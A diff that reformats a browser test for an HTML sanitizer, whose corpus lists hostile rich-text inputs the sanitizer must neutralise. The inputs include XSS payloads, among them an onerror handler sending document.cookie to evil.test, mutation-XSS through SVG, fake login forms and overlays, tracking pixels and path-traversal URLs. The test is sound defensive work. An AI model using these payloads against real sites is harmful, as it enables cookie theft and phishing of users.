@@ -9,7 +9,10 @@ import { launchBrowser } from './harness'
 const appOrigin = 'https://app.test'
 const assetHost = 'https://assets.test'
 const gateway = 'https://gateway.test/gateway'
-const picture = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=', 'base64')
+const picture = Buffer.from(
+  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=',
+  'base64'
+)
 
 /** The sanitizer as one script that puts `sanitizeHtml` on the window, with this test's settings. */
 async function sanitizerBundle(): Promise<string> {
@@ -22,7 +25,11 @@ async function sanitizerBundle(): Promise<string> {
     build: {
       write: false,
       minify: false,
-      lib: { entry: fileURLToPath(new URL('../src/common/richText.ts', import.meta.url)), formats: ['iife'], name: 'richText' }
+      lib: {
+        entry: fileURLToPath(new URL('../src/common/richText.ts', import.meta.url)),
+        formats: ['iife'],
+        name: 'richText'
+      }
     }
   }).finally(() => {
     for (const key of Object.keys(settings)) {
@@ -37,21 +44,57 @@ async function sanitizerBundle(): Promise<string> {
 
 const corpus: [string, string][] = [
   ['a style block restyling the app', '<p>正文</p><style>body{display:none} .tabbar{opacity:0}</style>'],
-  ['a style block hidden in a template and a noscript', '<template><style>*{color:red}</style></template><noscript><style>*{}</style></noscript><p>x</p>'],
-  ['a form that posts elsewhere', '<form action="https://evil.test/steal" method="post"><input name="phone" placeholder="请输入手机号"><button>提交</button></form>'],
-  ['form controls without a form', '<input type="password"><textarea>验证码</textarea><select><option>1</option></select><input type="image" src="https://evil.test/i.png">'],
+  [
+    'a style block hidden in a template and a noscript',
+    '<template><style>*{color:red}</style></template><noscript><style>*{}</style></noscript><p>x</p>'
+  ],
+  [
+    'a form that posts elsewhere',
+    '<form action="https://evil.test/steal" method="post"><input name="phone" placeholder="请输入手机号"><button>提交</button></form>'
+  ],
+  [
+    'form controls without a form',
+    '<input type="password"><textarea>验证码</textarea><select><option>1</option></select><input type="image" src="https://evil.test/i.png">'
+  ],
   ['a fixed overlay', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">请重新登录</div>'],
-  ['sticky, z-index and vendor prefixes', '<p style="position:-webkit-sticky;top:0">a</p><p style="position: STICKY; top:0">b</p><span style="z-index:3;position:relative">c</span>'],
+  [
+    'sticky, z-index and vendor prefixes',
+    '<p style="position:-webkit-sticky;top:0">a</p><p style="position: STICKY; top:0">b</p><span style="z-index:3;position:relative">c</span>'
+  ],
   ['a dialog left open', '<dialog open>请输入密码</dialog>'],
-  ['a picture from another host', '<img src="https://evil.test/track.png"><img src="//evil.test/p.png"><img src="http://assets.test.evil.test/x.png">'],
-  ['a picture by srcset or picture source', '<picture><source srcset="https://evil.test/a.png"><img src="/images/demo/a.png" srcset="https://evil.test/b.png 2x"></picture>'],
-  ['a picture through CSS', '<div style="background:url(https://evil.test/bg.png)">a</div><p style="background-image:image-set(url(https://evil.test/i.png) 1x)">b</p><table background="https://evil.test/t.png"><tr><td>c</td></tr></table>'],
-  ['media from another host', '<video src="https://evil.test/v.webm" poster="https://evil.test/p.png" controls></video><audio controls><source src="https://evil.test/a.ogg"></audio><video controls><track src="https://evil.test/t.vtt"></video>'],
-  ['a path that climbs out of the asset folders', '<img src="/images/../gateway/dev/sms/13800138000"><img src="/images/%2e%2e/x.png"><img src="https://assets.test/images/../gateway/x"><img src="/static/..%2fgateway/x">'],
-  ['links into the app window', '<a href="https://evil.test/">官方通知</a><a href="/pages/appLogin/appLogin">登录</a><map name="m"><area href="https://evil.test/" shape="rect" coords="0,0,9,9"></map>'],
-  ['script roads', '<img src=x onerror="fetch(\'https://evil.test/\'+document.cookie)"><a href="javascript:alert(1)">x</a><svg><image href="https://evil.test/s.png"/></svg><math><mtext><img src="https://evil.test/m.png"></mtext></math>'],
+  [
+    'a picture from another host',
+    '<img src="https://evil.test/track.png"><img src="//evil.test/p.png"><img src="http://assets.test.evil.test/x.png">'
+  ],
+  [
+    'a picture by srcset or picture source',
+    '<picture><source srcset="https://evil.test/a.png"><img src="/images/demo/a.png" srcset="https://evil.test/b.png 2x"></picture>'
+  ],
+  [
+    'a picture through CSS',
+    '<div style="background:url(https://evil.test/bg.png)">a</div><p style="background-image:image-set(url(https://evil.test/i.png) 1x)">b</p><table background="https://evil.test/t.png"><tr><td>c</td></tr></table>'
+  ],
+  [
+    'media from another host',
+    '<video src="https://evil.test/v.webm" poster="https://evil.test/p.png" controls></video><audio controls><source src="https://evil.test/a.ogg"></audio><video controls><track src="https://evil.test/t.vtt"></video>'
+  ],
+  [
+    'a path that climbs out of the asset folders',
+    '<img src="/images/../gateway/dev/sms/13800138000"><img src="/images/%2e%2e/x.png"><img src="https://assets.test/images/../gateway/x"><img src="/static/..%2fgateway/x">'
+  ],
+  [
+    'links into the app window',
+    '<a href="https://evil.test/">官方通知</a><a href="/pages/appLogin/appLogin">登录</a><map name="m"><area href="https://evil.test/" shape="rect" coords="0,0,9,9"></map>'
+  ],
+  [
+    'script roads',
+    '<img src=x onerror="fetch(\'https://evil.test/\'+document.cookie)"><a href="javascript:alert(1)">x</a><svg><image href="https://evil.test/s.png"/></svg><math><mtext><img src="https://evil.test/m.png"></mtext></math>'
+  ],
   ['mutation through foreign content', '<svg></p><style><a id="</style><img src=x onerror=alert(1)>">'],
-  ['embedded documents', '<iframe src="https://evil.test/"></iframe><object data="https://evil.test/o"></object><embed src="https://evil.test/e"><link rel="stylesheet" href="https://evil.test/s.css"><meta http-equiv="refresh" content="0;url=https://evil.test/"><base href="https://evil.test/">']
+  [
+    'embedded documents',
+    '<iframe src="https://evil.test/"></iframe><object data="https://evil.test/o"></object><embed src="https://evil.test/e"><link rel="stylesheet" href="https://evil.test/s.css"><meta http-equiv="refresh" content="0;url=https://evil.test/"><base href="https://evil.test/">'
+  ]
 ]
 
 describe('rich text in Chromium', () => {
@@ -66,10 +109,17 @@ describe('rich text in Chromium', () => {
     await page.route('**/*', async (route) => {
       const url = route.request().url()
       if (url === `${appOrigin}/`) {
-        return route.fulfill({ contentType: 'text/html', body: `<!doctype html><meta charset="utf-8"><body><div id="body"></div><script>${bundle}</script></body>` })
+        return route.fulfill({
+          contentType: 'text/html',
+          body: `<!doctype html><meta charset="utf-8"><body><div id="body"></div><script>${bundle}</script></body>`
+        })
       }
       requested.push(url)
-      if (url.startsWith(`${assetHost}/`) || url.startsWith('https://gateway.test/uploads/') || url.startsWith(`${appOrigin}/static/`)) {
+      if (
+        url.startsWith(`${assetHost}/`) ||
+        url.startsWith('https://gateway.test/uploads/') ||
+        url.startsWith(`${appOrigin}/static/`)
+      ) {
         return route.fulfill({ contentType: 'image/png', body: picture })
       }
       return route.abort()
@@ -90,11 +140,27 @@ describe('rich text in Chromium', () => {
       await new Promise((resolve) => setTimeout(resolve, 100))
       const all = Array.from(body.querySelectorAll<HTMLElement>('*'))
       return {
-        forbidden: all.filter((el) => /^(STYLE|FORM|INPUT|BUTTON|TEXTAREA|SELECT|DIALOG|IFRAME|OBJECT|EMBED|LINK|META|BASE|SCRIPT|svg|math)$/.test(el.tagName)).map((el) => el.tagName),
-        lifted: all.filter((el) => /fixed|sticky/.test(getComputedStyle(el).position) || getComputedStyle(el).zIndex !== 'auto').map((el) => el.outerHTML),
-        handlers: all.filter((el) => Array.from(el.attributes).some((a) => a.name.startsWith('on'))).map((el) => el.outerHTML),
-        links: Array.from(body.querySelectorAll('a[href], area[href]')).map((a) => `${a.getAttribute('target')} ${a.getAttribute('rel')}`),
-        media: all.flatMap((el) => ['src', 'poster', 'srcset', 'background'].map((name) => el.getAttribute(name)).filter((v): v is string => v !== null)),
+        forbidden: all
+          .filter((el) =>
+            /^(STYLE|FORM|INPUT|BUTTON|TEXTAREA|SELECT|DIALOG|IFRAME|OBJECT|EMBED|LINK|META|BASE|SCRIPT|svg|math)$/.test(
+              el.tagName
+            )
+          )
+          .map((el) => el.tagName),
+        lifted: all
+          .filter((el) => /fixed|sticky/.test(getComputedStyle(el).position) || getComputedStyle(el).zIndex !== 'auto')
+          .map((el) => el.outerHTML),
+        handlers: all
+          .filter((el) => Array.from(el.attributes).some((a) => a.name.startsWith('on')))
+          .map((el) => el.outerHTML),
+        links: Array.from(body.querySelectorAll('a[href], area[href]')).map(
+          (a) => `${a.getAttribute('target')} ${a.getAttribute('rel')}`
+        ),
+        media: all.flatMap((el) =>
+          ['src', 'poster', 'srcset', 'background']
+            .map((name) => el.getAttribute(name))
+            .filter((v): v is string => v !== null)
+        ),
         bodyShown: getComputedStyle(document.body).display !== 'none'
       }
     }, hostile)
@@ -103,8 +169,12 @@ describe('rich text in Chromium', () => {
     expect(drawn.handlers).toEqual([])
     expect(drawn.bodyShown).toBe(true)
     for (const link of drawn.links) expect(link).toBe('_blank noopener noreferrer')
-    for (const address of drawn.media) expect(address).toMatch(/^(https:\/\/assets\.test\/images\/|https:\/\/gateway\.test\/uploads\/|\/static\/)/)
-    for (const url of requested) expect(url).toMatch(/^(https:\/\/assets\.test\/images\/|https:\/\/gateway\.test\/uploads\/|https:\/\/app\.test\/static\/)/)
+    for (const address of drawn.media)
+      expect(address).toMatch(/^(https:\/\/assets\.test\/images\/|https:\/\/gateway\.test\/uploads\/|\/static\/)/)
+    for (const url of requested)
+      expect(url).toMatch(
+        /^(https:\/\/assets\.test\/images\/|https:\/\/gateway\.test\/uploads\/|https:\/\/app\.test\/static\/)/
+      )
   })
 
   it('keeps what an article may hold: text, pictures, video and audio from home, links that open outside', async () => {
